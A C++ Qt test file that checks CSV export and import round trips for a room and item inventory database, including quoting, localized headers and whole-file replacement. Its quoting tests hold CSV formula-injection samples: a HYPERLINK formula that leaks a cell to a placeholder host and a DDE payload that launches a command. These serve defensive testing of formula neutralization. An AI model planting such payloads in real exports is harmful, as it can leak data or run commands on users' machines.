/*
 * Checks that export and import are inverses of each other and that the exported text has the
 * exact form expected. The tests build databases from nested value lists with fill, turn them into
 * text with csvText and either compare that text or read it back through readCsv. Reading back is
 * tried in two directions: into an empty database, which must become equal to the source, and into
 * the source itself, which must not change. One more test writes over an existing file with
 * exportCsv.
 */
#include "csv/csv_export.h"
#include "csv/csv_import.h"
#include "csv/csv_reader.h"
#include "support/inventory_notation.h"
#include "support/test_main.h"

#include <QTest>

#include <string>
#include <vector>

using namespace vorsel;
using namespace vorsel::test;

namespace {

using Values = std::vector<std::string>; // number, name, description, person

// An empty items list is a room without items, which still takes a row of its own in the export.
struct RoomValues
{
    Values room;
    std::vector<Values> items;
};
using Rooms = std::vector<RoomValues>;

// Replaces whatever the database held. Each Values needs four strings, since they are read by
// index without a check, in the order of kAllAttributes. Rooms and items are addressed by
// positions that start at 1, hence the added ones.
void fill(InventoryDatabase& database, const Rooms& rooms)
{
    database.loadFromBuffer("<baza/>");
    for (std::size_t r = 0; r < rooms.size(); ++r) {
        const Element room = database.appendRoom(int(r) + 1);
        for (int a = 0; a < 4; ++a)
            database.setAttribute(room, kAllAttributes[a], rooms[r].room[a]);
        for (std::size_t i = 0; i < rooms[r].items.size(); ++i) {
            const Element item = database.appendItem(int(r) + 1, int(i) + 1);
            for (int a = 0; a < 4; ++a)
                database.setAttribute(item, kAllAttributes[a], rooms[r].items[i][a]);
        }
    }
}

int itemsIn(const Rooms& rooms)
{
    int count = 0;
    for (const RoomValues& room : rooms)
        count += int(room.items.size());
    return count;
}

} // namespace

// Makes Rooms usable as a test data column for addColumn and QFETCH. The macro has to stand at
// global scope, outside the unnamed namespace.
Q_DECLARE_METATYPE(Rooms)

class CsvRoundTripTest : public QObject
{
    Q_OBJECT
private slots:
    void exportReadsBackIntoTheSameDatabase_data();
    void exportReadsBackIntoTheSameDatabase();
    void fieldsAreQuotedWhereSpreadsheetsNeedIt_data();
    void fieldsAreQuotedWhereSpreadsheetsNeedIt();
    void headerRowSpeaksTheLanguage_data();
    void headerRowSpeaksTheLanguage();
    void exportReadBackIntoItsOwnDatabaseAddsNothing();
    void exportReplacesTheFileWhole();
};

// Each row picks values that a careless writer or reader would damage: delimiters, quotes, line
// breaks, outer blanks, formula characters and rooms without items.
void CsvRoundTripTest::exportReadsBackIntoTheSameDatabase_data()
{
    QTest::addColumn<Rooms>("rooms");
    QTest::newRow("delimiters and quotes") << Rooms{
        {{"1;2", "a \"b\" c", "\"", "\"\""}, {{"7;8", "x;y;z", "\"quoted\"", ";"}, {"9", "a,b", "c\td", "'"}}}};
    QTest::newRow("line breaks") << Rooms{
        {{"101", "two\nlines", "crlf\r\nhere", "end\n"}, {{"1", "\nstart", "a\rb", "x\r\n\r\ny"}}}};
    // The items " 5 " and "5" differ only in blanks and must both survive. Trimming the number
    // would make the second a repeat and lose it.
    QTest::newRow("blanks at the ends") << Rooms{
        {{" 101", "name ", "  ", "\tperson"}, {{" 5 ", "  desk", "oak\t", " "}, {"5", "desk", "", ""}}}};
    QTest::newRow("cyrillic") << Rooms{{{"12а", "Кабинет химии", "второй этаж, «левое» крыло", "Петров П. П."},
                                        {{"ИН-001", "Стол ученический", "дуб; 2 шт.", "Сидорова"}}}};
    QTest::newRow("empty rooms among full ones") << Rooms{{{"1", "Пустой", "", ""}, {}},
                                                          {{"2", "Полный", "", ""}, {{"10", "Стул", "", ""}}},
                                                          {{"3", "Ещё пустой", "описание", "кто-то"}, {}}};
    QTest::newRow("empty descriptions and persons") << Rooms{
        {{"3", "Пустой", "", ""}, {}}, {{"4", "Склад", "", ""}, {{"11", "Шкаф", "", ""}, {"12", "Полка", "", "Я"}}}};
    // Includes values that already start with an apostrophe. "'=x" must come back with its single
    // apostrophe, and "'plain" must not lose the one it has.
    QTest::newRow("formula characters") << Rooms{
        {{"=1+1", "+7", "-", "@SUM(A1)"},
         {{"-5", "=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")", "\tx", "\rx"}, {"'=x", "''+", "'plain", "'"}}}};
    QTest::newRow("no rooms") << Rooms{};
}

// The counts in the report are checked as well as the contents, and nothing may be skipped, so a
// value that the import refuses cannot go unnoticed.
void CsvRoundTripTest::exportReadsBackIntoTheSameDatabase()
{
    QFETCH(Rooms, rooms);
    InventoryDatabase original;
    fill(original, rooms);
    const std::string csv = csvText(original, CsvLanguage::Russian);

    InventoryDatabase copy;
    copy.loadFromBuffer("<baza/>");
    const CsvImportReport report = importCsv(copy, readCsv(csv));
    QCOMPARE(notationOf(copy), notationOf(original));
    QCOMPARE(report.roomsAdded, int(rooms.size()));
    QCOMPARE(report.itemsAdded, itemsIn(rooms));
    QVERIFY(report.skipped.empty());
    // The copy also survives the database file: saved and loaded, it still holds every value.
    InventoryDatabase reloaded;
    reloaded.loadFromBuffer(copy.serialize());
    QCOMPARE(notationOf(reloaded), notationOf(original));
}

// Two separate measures show here. Quotes keep the field whole where it holds a semicolon, a quote
// or a line break, or has a blank or tab at either end; an apostrophe in front keeps a spreadsheet
// from running the value as a formula.
void CsvRoundTripTest::fieldsAreQuotedWhereSpreadsheetsNeedIt_data()
{
    QTest::addColumn<QByteArray>("value");
    QTest::addColumn<QByteArray>("field");
    QTest::newRow("plain") << QByteArray("Стол") << QByteArray("Стол");
    QTest::newRow("empty") << QByteArray() << QByteArray();
    QTest::newRow("comma stays bare") << QByteArray("a,b") << QByteArray("a,b");
    QTest::newRow("inner blank stays bare") << QByteArray("a b") << QByteArray("a b");
    QTest::newRow("delimiter") << QByteArray("a;b") << QByteArray("\"a;b\"");
    QTest::newRow("quotes doubled") << QByteArray("say \"hi\"") << QByteArray("\"say \"\"hi\"\"\"");
    QTest::newRow("line feed") << QByteArray("a\nb") << QByteArray("\"a\nb\"");
    QTest::newRow("carriage return") << QByteArray("a\rb") << QByteArray("\"a\rb\"");
    QTest::newRow("leading blank") << QByteArray(" a") << QByteArray("\" a\"");
    QTest::newRow("trailing blank") << QByteArray("a ") << QByteArray("\"a \"");
    QTest::newRow("trailing tab") << QByteArray("a\t") << QByteArray("\"a\t\"");
    QTest::newRow("formula") << QByteArray("=1+1") << QByteArray("'=1+1");
    // The apostrophe goes in first and the quoting is done around it, so it stands inside the
    // outer quotes, with the inner quotes doubled.
    QTest::newRow("link leaking a cell") << QByteArray("=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")")
                                         << QByteArray("\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1;\"\"click\"\")\"");
    QTest::newRow("DDE") << QByteArray("=cmd|' /C calc'!A0") << QByteArray("'=cmd|' /C calc'!A0");
    QTest::newRow("plus") << QByteArray("+1") << QByteArray("'+1");
    QTest::newRow("minus") << QByteArray("-1") << QByteArray("'-1");
    QTest::newRow("at") << QByteArray("@SUM(A1)") << QByteArray("'@SUM(A1)");
    // The apostrophe moves the tab away from the start of the field, so no quotes are needed,
    // unlike with the trailing tab above. A carriage return needs them wherever it stands.
    QTest::newRow("leading tab") << QByteArray("\t=1") << QByteArray("'\t=1");
    QTest::newRow("leading carriage return") << QByteArray("\r=1") << QByteArray("\"'\r=1\"");
    // The import takes one apostrophe away before a formula character, so the export has to add
    // one here to get "'=1" back. "'a" is left alone by both sides.
    QTest::newRow("apostrophe before a formula") << QByteArray("'=1") << QByteArray("''=1");
    QTest::newRow("apostrophe before text") << QByteArray("'a") << QByteArray("'a");
    QTest::newRow("formula character inside") << QByteArray("a=1") << QByteArray("a=1");
}

void CsvRoundTripTest::fieldsAreQuotedWhereSpreadsheetsNeedIt()
{
    QFETCH(QByteArray, value);
    QFETCH(QByteArray, field);
    InventoryDatabase database;
    // The value is placed in a room's name and in an item's description, so one row covers both
    // halves of the record.
    fill(database, {{{"1", value.toStdString(), "", ""}, {{"2", "x", value.toStdString(), ""}}}});
    const QByteArray csv = QByteArray::fromStdString(csvText(database, CsvLanguage::English));
    // Cuts off the header together with the byte order mark before it.
    const QByteArray row = csv.mid(csv.indexOf("\r\n") + 2);
    QCOMPARE(row, "1;" + field + ";;;2;x;" + field + ";\r\n");
}

void CsvRoundTripTest::headerRowSpeaksTheLanguage_data()
{
    QTest::addColumn<int>("language");
    QTest::addColumn<QByteArray>("header");
    QTest::newRow("Russian") << int(CsvLanguage::Russian)
                             << QByteArray("Номер кабинета;Название кабинета;Описание кабинета;Ответственный за "
                                           "кабинет;Инвентарный номер;Название;Описание;Ответственный");
    QTest::newRow("English") << int(CsvLanguage::English)
                             << QByteArray("Room number;Room name;Room description;Room responsible;Inventory "
                                           "number;Name;Description;Responsible");
}

void CsvRoundTripTest::headerRowSpeaksTheLanguage()
{
    QFETCH(int, language);
    QFETCH(QByteArray, header);
    InventoryDatabase database;
    // Room 1 has no items and gives one row with the four item fields empty, "1;A;;;;;;". The
    // Cyrillic item name stays the same in both languages: only the header is translated.
    fill(database, {{{"1", "A", "", ""}, {}}, {{"2", "B", "", ""}, {{"7", "Стол", "", ""}}}});
    const QByteArray csv = QByteArray::fromStdString(csvText(database, CsvLanguage(language)));
    QCOMPARE(csv, "\xEF\xBB\xBF" + header + "\r\n1;A;;;;;;\r\n2;B;;;7;Стол;;\r\n");
}

// The three planned rows are the two items of room 1 and the row for empty room 2. They are all
// identical, so applying the default selection must leave even the change counter where it was.
void CsvRoundTripTest::exportReadBackIntoItsOwnDatabaseAddsNothing()
{
    InventoryDatabase database;
    fill(database, {{{"1", "A", "", ""}, {{"7", "Стол", "", ""}, {"8", "Стул", "", ""}}}, {{"2", "B", "", ""}, {}}});
    const QString before = notationOf(database);
    const std::uint64_t changes = database.changeCount();
    const ImportPlan plan = planImport(database, readCsv(csvText(database, CsvLanguage::Russian)));
    QCOMPARE(plan.count(ImportGroup::Identical), 3);
    QCOMPARE(int(plan.rows().size()), 3);
    const ImportSummary summary = applyImport(database, plan, plan.defaultSelection());
    QVERIFY(!summary.anything());
    QCOMPARE(notationOf(database), before);
    QCOMPARE(database.changeCount(), changes);
}

void CsvRoundTripTest::exportReplacesTheFileWhole()
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("list.csv"));
    QFile old(path);
    QVERIFY(old.open(QIODevice::WriteOnly));
    // Far longer than the export, so that remains of the old contents would show if the file were
    // overwritten without being cut.
    old.write(QByteArray(100000, 'x'));
    old.close();
    InventoryDatabase database;
    fill(database, {{{"1", "A", "", ""}, {{"7", "Стол", "", ""}}}});
    exportCsv(database, QFile::encodeName(path).toStdString(), CsvLanguage::Russian);
    QFile written(path);
    QVERIFY(written.open(QIODevice::ReadOnly));
    QCOMPARE(written.readAll(), QByteArray::fromStdString(csvText(database, CsvLanguage::Russian)));
    // Hidden files are listed too, so a temporary file left beside the export would be found.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("list.csv")});
}

VORSEL_TEST_GUILESS_MAIN(CsvRoundTripTest)
#include "csv_round_trip_test.moc"
